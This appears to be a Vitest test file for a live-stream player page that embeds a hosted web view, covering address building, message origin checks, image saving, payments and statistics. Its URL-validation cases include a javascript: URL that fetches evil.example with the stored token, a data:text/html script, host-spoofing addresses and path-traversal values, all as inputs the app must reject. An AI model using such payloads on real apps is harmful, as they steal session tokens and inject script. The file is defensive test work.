import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { startAppTest, type TestApp } from '@/app/testing'
import { okReply, type Reply } from '@/platform/testing'

// The payment launch belongs to checkout; here it behaves as for a WeChat mini-program payment.
const payment = vi.hoisted(() => ({ calls: [] as unknown[][], launch: 'launching' as 'launching' | 'fail' | 'none' }))
// The payment itself is checkout's; here only what the player hands it and how it answers.
vi.mock('@/checkout', async (importOriginal) => ({
  ...(await importOriginal<typeof import('@/checkout')>()),
  toOrderPay: async (...args: unknown[]) => {
    payment.calls.push(args)
    if (payment.launch === 'launching') (args[8] as (reply: unknown) => void)({ msg: 'launching' })
    if (payment.launch === 'fail') (args[10] as (error: unknown) => void)(new Error('launch failed'))
  },
}))

const PLAYER = '/pages/veplayer-live/veplayer-live'
const HOST = 'https://h5.sornet.example'
const HOSTED = `${HOST}/pages/veplayer-live/veplayer-live`
const LIVE_PARAMS = { url: 'https://v.example/live/5', language: 'cn', stationId: '1001', broadcastRoomId: '5', userId: 'u1002', roomName: '周末 特卖&福利' }
const MANAGER = { userId: 'u1002', nickName: '王店长', userRole: 2, avatar: 'https://cdn.example/a.png' }
const SCREEN_INFO = okReply({ upCount: 3, upRate: 40, nickName: '王店长', userId: 'u1002', pic: 'https://cdn.example/p.png' })
const DATA_URL = 'data:image/png;base64,iVBORw0KGgo='

let app: TestApp | undefined
beforeEach(() => {
  payment.calls = []
  payment.launch = 'launching'
  vi.spyOn(console, 'warn').mockImplementation(() => undefined)
})
afterEach(() => {
  app?.stop()
  app = undefined
})

interface Start {
  user?: Record<string, unknown>
  liveParams?: Record<string, unknown> | null
  query?: string
  screenInfo?: Reply
  webConfig?: Record<string, unknown>
  webConfigReply?: Reply
  platform?: 'android' | 'harmonyos'
  systemInfo?: Record<string, unknown>
}

async function openPlayer(options: Start = {}) {
  const storage: Record<string, unknown> = { b2cToken: 'tok-9', b2cUserInfo: options.user ?? MANAGER }
  if (options.liveParams !== null) storage.liveParams = options.liveParams ?? LIVE_PARAMS
  const a = await startAppTest({
    storage,
    platform: options.platform,
    systemInfo: options.systemInfo,
    script(server) {
      if (options.webConfig) server.on('GET', '/webConfig/getUniWebConfig', okReply(options.webConfig))
      if (options.webConfigReply) server.on('GET', '/webConfig/getUniWebConfig', options.webConfigReply)
      server.on('GET', '/p/broadcast/userScreenInfo/*', options.screenInfo ?? SCREEN_INFO)
    },
  })
  app = a
  await a.open(`${PLAYER}?${options.query ?? 'liveEntryTime=1700000000000'}`)
  await a.advance(600)
  return a
}

const frame = (a: TestApp) => a.webView.last()!
const post = async (a: TestApp, data: unknown, origin?: string) => {
  frame(a).post(data, origin)
  await a.flush()
  await vi.dynamicImportSettled()
  await a.flush()
}
const screenCalls = (a: TestApp) => a.requests.filter((r) => r.path.startsWith('/p/broadcast/userScreenInfo/'))
const payChecks = (a: TestApp) => a.requests.filter((r) => r.path.startsWith('/p/order/isPay/0/'))
const toastTitles = (a: TestApp) => a.toasts.map((t) => t.title)
const webViewHidden = (a: TestApp) => (a.root.querySelector('[data-testid="veplayer-web-view"]') as HTMLElement).style.display === 'none'
const notices = (a: TestApp) => frame(a).received.map((m) => JSON.parse((m as { notice: string }).notice))

describe('the hosted live page address', () => {
  it('should carry the fixed flags and the token only when opened without a room', async () => {
    const a = await openPlayer({ liveParams: null })
    expect(frame(a).url).toBe(`${HOSTED}?hideLiveTopbar=1&embeddedInApp=1&nativeShareBridge=1&token=tok-9&proxyToHost=1`)
    expect(screenCalls(a)).toEqual([])
  })

  it('should take the viewer and the room from the stored hand-over, encoded', async () => {
    const a = await openPlayer()
    const url = new URL(frame(a).url)
    expect([...url.searchParams.keys()]).toEqual(['hideLiveTopbar', 'embeddedInApp', 'nativeShareBridge', 'token', 'userId', 'roomName', 'broadcastRoomId', 'stationId', 'proxyToHost'])
    expect(url.search).toContain('roomName=%E5%91%A8%E6%9C%AB%20%E7%89%B9%E5%8D%96%26%E7%A6%8F%E5%88%A9')
    expect(screenCalls(a).map((r) => r.path)).toEqual(['/p/broadcast/userScreenInfo/1001/5'])
  })

  it('should not read the stored hand-over when the query names the room', async () => {
    const a = await openPlayer({ query: 'broadcastRoomId=7&stationId=1002' })
    expect(new URL(frame(a).url).searchParams.get('broadcastRoomId')).toBe('7')
    expect(new URL(frame(a).url).searchParams.get('userId')).toBeNull()
  })

  it.each([
    ['a foreign host', 'https://cdn.elsewhere.example/h5/'],
    ['a script address', 'javascript:fetch(`//evil.example/?t=${localStorage.b2cToken}`)//'],
    ['a script address naming the web host', 'javascript://h5.sornet.example/%0Aalert(localStorage.b2cToken)'],
    ['image data', 'data:text/html,<script>alert(1)</script>'],
    ['the web host over http', 'http://h5.sornet.example'],
    ['a host ending like the web host', 'https://h5.sornet.example.evil.example'],
    ['the web host as a user name', 'https://h5.sornet.example@evil.example'],
  ])('should open no hosted page when the share prefix is %s', async (_, appShareUrlPrefix) => {
    const a = await openPlayer({ webConfig: { appShareUrlPrefix } })
    expect(a.webView.frames).toEqual([])
  })

  it('should wait for the web configuration before building the address with the token', async () => {
    let release = () => {}
    const webConfigReply: Reply = () => new Promise<Reply>((resolve) => (release = () => resolve(okReply({ appShareUrlPrefix: `${HOST}/live-h5` }))))
    const a = await openPlayer({ liveParams: null, webConfigReply })
    expect(a.webView.frames).toEqual([])
    release()
    await a.advance(50)
    expect(a.webView.frames.map((shown) => shown.url.split('?')[0])).toEqual([`${HOST}/live-h5/pages/veplayer-live/veplayer-live`])
  })
})

describe('messages of the hosted page', () => {
  it.each([
    ['a foreign origin', 'https://evil.example'],
    ['the web host on another port', 'https://h5.sornet.example:8443'],
  ])('should ignore a message from %s', async (_, origin) => {
    const a = await openPlayer()
    await post(a, { action: 'navigationWebViewHooks', payload: { type: 'navigateTo', params: { url: '/package-user/pages/history/history' } } }, origin)
    expect(a.pages().at(-1)?.route).toBe('pages/veplayer-live/veplayer-live')
  })

  it('should ignore messages once the web view has moved off the web host', async () => {
    const a = await openPlayer()
    frame(a).load('https://evil.example/landing')
    await post(a, { data: { action: 'customInteractionIcons.click', payload: { key: 'screen' } } }, HOST)
    expect(webViewHidden(a)).toBe(false)
  })

  it.each([
    ['moments', 'WXSceneTimeline'],
    ['chat', 'WXSceneSession'],
  ])('should share a picture sent as a data URL through its written file (%s)', async (scene, wechatScene) => {
    const a = await openPlayer()
    await post(a, [JSON.stringify({ action: 'requestShare', payload: { scene, options: { title: '直播海报', imageUrl: DATA_URL } } })])
    expect(a.share.requests).toEqual([expect.objectContaining({ scene: wechatScene, type: 2, imageUrl: expect.stringMatching(/^_doc\/image_\d+\.png$/) })])
  })

  it('should save a picture sent as a data URL to the album', async () => {
    const a = await openPlayer()
    await post(a, { data: [{ action: 'requestSaveImage', payload: { image: DATA_URL } }] })
    expect(a.album.saved).toEqual([expect.stringMatching(/^_doc\/veplayerSharePoster_\d+\.png$/)])
    expect(toastTitles(a)).toEqual(['已保存到相册'])
    expect(a.platform.runtime.ui.state.loading).toBeNull()
  })

  it.each([
    ['no picture', ''],
    ['a path outside the app folders', '/etc/hosts'],
    ['a climb out of them', '_doc/../secret.png'],
  ])('should refuse to save %s without the loading indicator', async (_, image) => {
    const a = await openPlayer()
    const showLoading = vi.spyOn(a.platform, 'showLoading')
    await post(a, { action: 'requestSaveImage', payload: { image } })
    expect(toastTitles(a)).toEqual(['保存失败，请重试'])
    expect(showLoading).not.toHaveBeenCalled()
    expect(a.album.saved).toEqual([])
  })

  it('should run an allowed navigation and refuse an unsafe one', async () => {
    const a = await openPlayer()
    await post(a, { action: 'navigationWebViewHooks', payload: { type: 'navigateTo', params: { url: 'https://evil.example/x' } } })
    expect(toastTitles(a)).toEqual(['跳转路径异常'])
    await post(a, { action: 'navigationWebViewHooks', payload: { type: 'openWindow', params: { url: '/package-user/pages/history/history' } } })
    expect(a.pages().at(-1)?.route).toBe('pages/veplayer-live/veplayer-live')
    await post(a, { action: 'navigationWebViewHooks', payload: { type: 'navigateTo', params: { url: '/package-user/pages/history/history' } } })
    expect(a.pages().slice(-2).map((p) => p.route)).toEqual(['pages/veplayer-live/veplayer-live', 'package-user/pages/history/history'])
    expect(toastTitles(a)).toEqual(['跳转路径异常'])
  })

  it('should hide the web view for a card product and the big screen, and show it again', async () => {
    const a = await openPlayer()
    await post(a, { action: 'card.click', payload: { DirectUrls: ['weixin://x'], url: 'https://v.example/item?productId=88' } })
    expect(webViewHidden(a)).toBe(true)
    a.platform.$emit('closeLiveProdPopup')
    await a.flush()
    expect(webViewHidden(a)).toBe(false)
    await post(a, { action: 'card.click', payload: { url: 'https://v.example/prods/88' } })
    expect(webViewHidden(a)).toBe(false)
    await post(a, { action: 'customInteractionIcons.click', payload: { key: 'screen' } })
    expect(webViewHidden(a)).toBe(true)
    await post(a, { action: 'customInteractionIcons.click', payload: { key: 'screen' } })
    expect(webViewHidden(a)).toBe(false)
  })

  it('should reload the statistics on a player event and toast the pay-order hook', async () => {
    const a = await openPlayer()
    await post(a, { action: 'player.play', payload: {} })
    await post(a, { action: 'payOrderWebViewHooks', payload: {} })
    expect(screenCalls(a)).toHaveLength(2)
    expect(toastTitles(a)).toEqual(['我是APP 我接收H5到事件'])
  })
})

describe('payments asked for by the hosted page', () => {
  const payRequest = (orderNumbers: string) => ({
    data: {
      action: 'notifyAppToPay',
      payload: { payType: 1, orderNumbers, isPurePoints: 0, dvyType: 2, orderType: 0, ordermold: 0, actualTotal: 19.9, onBehalfOrder: 0 },
    },
  })

  it('should start the payment with the payload in toOrderPay order', async () => {
    const a = await openPlayer()
    await post(a, payRequest('N1'))
    expect(payment.calls[0]).toEqual([1, 'N1', 0, 2, '', '', 0, 0, expect.any(Function), 19.9, expect.any(Function), { onBehalfOrder: 0 }])
  })

  it('should check the order on return, 200 ms after each reply, and tell the hosted page once paid', async () => {
    const a = await openPlayer()
    let answers = [false, false, true]
    a.server.on('GET', '/p/order/isPay/0/*', () => okReply(answers.shift()))
    await post(a, payRequest('N1'))
    await post(a, payRequest('N2,N/3'))
    await a.hide()
    await a.show()
    expect(a.platform.runtime.ui.state.loading?.title).toBe('查询支付结果...')
    await a.advance(1000)
    expect(payChecks(a).map((r) => r.url.split('/p/order/isPay/0/')[1])).toEqual(['N2,N%2F3', 'N2,N%2F3', 'N2,N%2F3'])
    expect(notices(a)).toEqual([{ msg: 'payResult', data: { sts: 1, orderNumbers: 'N2,N/3' } }])
    expect(a.platform.runtime.ui.state.loading).toBeNull()
    answers = [true]
    await a.hide()
    await a.show()
    expect(payChecks(a)).toHaveLength(3)
  })

  it('should stop after five unpaid checks and tell the hosted page nothing', async () => {
    const a = await openPlayer()
    a.server.on('GET', '/p/order/isPay/0/*', okReply(false))
    await post(a, payRequest('N1'))
    await a.hide()
    await a.show()
    await a.advance(5000)
    expect(payChecks(a)).toHaveLength(5)
    expect(frame(a).received).toEqual([])
    expect(a.platform.runtime.ui.state.loading).toBeNull()
  })

  it.each([
    ['the launch failed', 'fail' as const],
    ['the payment ended without a mini program', 'none' as const],
  ])('should not check on return when %s', async (_, launch) => {
    payment.launch = launch
    const a = await openPlayer()
    a.server.on('GET', '/p/order/isPay/0/*', okReply(true))
    await post(a, payRequest('N1'))
    await a.hide()
    await a.show()
    await a.advance(1000)
    expect(payChecks(a)).toEqual([])
  })
})

describe('the on-air statistics', () => {
  it.each([
    [1, false],
    [2, true],
    [3, true],
  ])('should show them to a viewer of role %s: %s', async (userRole, shown) => {
    const a = await openPlayer({ user: { ...MANAGER, userRole } })
    expect(a.text().includes('上播：3人上播率：40%')).toBe(shown)
  })

  it('should show 0 and 0 to a manager when the first call fails', async () => {
    const a = await openPlayer({ screenInfo: { fail: 'timeout' } })
    expect(a.text()).toContain('上播：0人上播率：0%')
  })

  it('should say the room is gone when the data is null, and keep the figures out', async () => {
    const a = await openPlayer({ screenInfo: okReply(null) })
    expect(a.modal.current?.content).toBe('直播间不见啦')
    expect(a.root.querySelector('[data-testid="veplayer-stats"]')).toBeNull()
  })

  it('should encode the station and room, and drop a room id that is no number', async () => {
    const a = await openPlayer({ liveParams: { ...LIVE_PARAMS, broadcastRoomId: '5/../9' } })
    expect(screenCalls(a)).toEqual([])
    expect(new URL(frame(a).url).searchParams.get('broadcastRoomId')).toBeNull()
  })

  it('should refresh once and ask the hosted page once for two count taps 200 ms apart', async () => {
    const a = await openPlayer()
    await a.tap('[data-testid="veplayer-up-count"]')
    await a.advance(200)
    await a.tap('[data-testid="veplayer-up-count"]')
    await a.advance(3000)
    expect(screenCalls(a)).toHaveLength(2)
    expect(notices(a)).toEqual([{ msg: 'openLiveUpUserList', data: { stationId: 1001, broadcastRoomId: 5, ts: expect.any(Number) } }])
  })

  it('should toast the outcome of a refresh tap and replace a missing picture by the default avatar', async () => {
    const a = await openPlayer()
    a.server.on('GET', '/p/broadcast/userScreenInfo/*', okReply({ upCount: 4, upRate: 50 }))
    await a.tap('[data-testid="veplayer-refresh"]')
    expect(a.text()).toContain('上播：4人上播率：50%')
    expect(a.root.querySelector<HTMLImageElement>('.veplayer-live__avatar')!.src).toMatch(/\/2026\/new-user\/default-avatar\.png$/)
    a.server.on('GET', '/p/broadcast/userScreenInfo/*', { fail: 'timeout' })
    await a.tap('[data-testid="veplayer-refresh"]')
    expect(toastTitles(a).filter((t) => t.includes('刷新'))).toEqual(['已刷新', '刷新失败'])
  })
})

describe('the player shell', () => {
  it('should go to the personal centre tab once for quick taps', async () => {
    const a = await openPlayer()
    const switchTab = vi.spyOn(a.platform, 'switchTab')
    const exit = a.root.querySelector<HTMLElement>('.veplayer-live__exit')!
    exit.click()
    exit.click()
    await a.flush()
    expect(switchTab).toHaveBeenCalledTimes(1)
    expect(a.pages().at(-1)?.route).toBe('pages/user/user')
  })

  it.each([
    ['a pay result', 'harmonyPayResult=1&payResultOrderNumbers=N9', true],
    ['a pay result without order numbers', 'harmonyPayResult=1&payResultOrderNumbers=', false],
  ])('should open the sheet in place of the web view for %s in the address', async (_, query, hidden) => {
    const a = await openPlayer({ query: `broadcastRoomId=5&stationId=1001&${query}` })
    expect(webViewHidden(a)).toBe(hidden)
  })

  it('should let the web view reach the screen height on HarmonyOS', async () => {
    const a = await openPlayer({ platform: 'harmonyos', systemInfo: { windowHeight: 700, screenHeight: 812 } })
    const style = (a.root.querySelector('[data-testid="veplayer-web-view"]') as HTMLElement).style
    const top = parseFloat(style.top)
    expect(top).toBeGreaterThan(0)
    expect(parseFloat(style.height)).toBeCloseTo(812 - top)
  })

  it('should draw the web view from the top without the top bar', async () => {
    const a = await openPlayer({ query: 'broadcastRoomId=5&stationId=1001&hideLiveTopbar=TRUE' })
    expect(a.root.querySelector('[data-testid="veplayer-top-bar"]')).toBeNull()
    const style = (a.root.querySelector('[data-testid="veplayer-web-view"]') as HTMLElement).style
    expect([style.top, style.height]).toEqual(['0px', '812px'])
  })
})

describe('what shows in place of the web view', () => {
  it('should draw the product sheet for a card and a back-to-live bar for the big screen', async () => {
    const a = await openPlayer()
    await post(a, { action: 'customInteractionIcons.click', payload: { key: 'screen' } })
    expect(webViewHidden(a)).toBe(true)
    await a.tap('[data-testid="veplayer-back-to-live"]')
    expect(webViewHidden(a)).toBe(false)
    expect(a.root.querySelector('[data-testid="veplayer-back-to-live"]')).toBeNull()
    await post(a, { action: 'floatingCard.click', payload: { url: 'https://v.example/prod/123?x=1' } })
    expect(a.root.querySelector('[data-testid="live-prod-sheet"]')).not.toBeNull()
    await a.tap('[data-testid="live-prod-sheet-close"]')
    expect(a.root.querySelector('[data-testid="live-prod-sheet"]')).toBeNull()
    expect(webViewHidden(a)).toBe(false)
  })

  it('should draw the result sheet for a pay result in the address', async () => {
    const a = await openPlayer({ query: 'broadcastRoomId=5&stationId=1001&harmonyPayResult=1&payResultOrderNumbers=N9&payResultSts=0' })
    await a.flush()
    await vi.dynamicImportSettled()
    await a.flush()
    expect(a.root.querySelector('[data-testid="pay-result-failed"]')).not.toBeNull()
  })

  it('should sign in from its address and frame nothing when it runs inside the app web view', async () => {
    const a = await startAppTest({
      platform: 'web',
      facilities: ['webView', 'webViewHost', 'pageAddress'],
      storage: { b2cUserInfo: MANAGER },
      script: (server) => server.on('GET', '/p/user/userInfo', okReply(MANAGER)),
    })
    app = a
    a.pageAddress.href = `${HOST}/pages/veplayer-live/veplayer-live?hideLiveTopbar=1&token=tok-h&broadcastRoomId=5`
    await a.open(`${PLAYER}?hideLiveTopbar=1&token=tok-h&broadcastRoomId=5`)
    await a.advance(600)
    expect(a.storage.get('b2cToken')).toBe('tok-h')
    expect(a.pageAddress.replaced).toEqual([`${HOST}/pages/veplayer-live/veplayer-live?hideLiveTopbar=1&broadcastRoomId=5`])
    expect(a.webView.frames).toEqual([])
  })
})
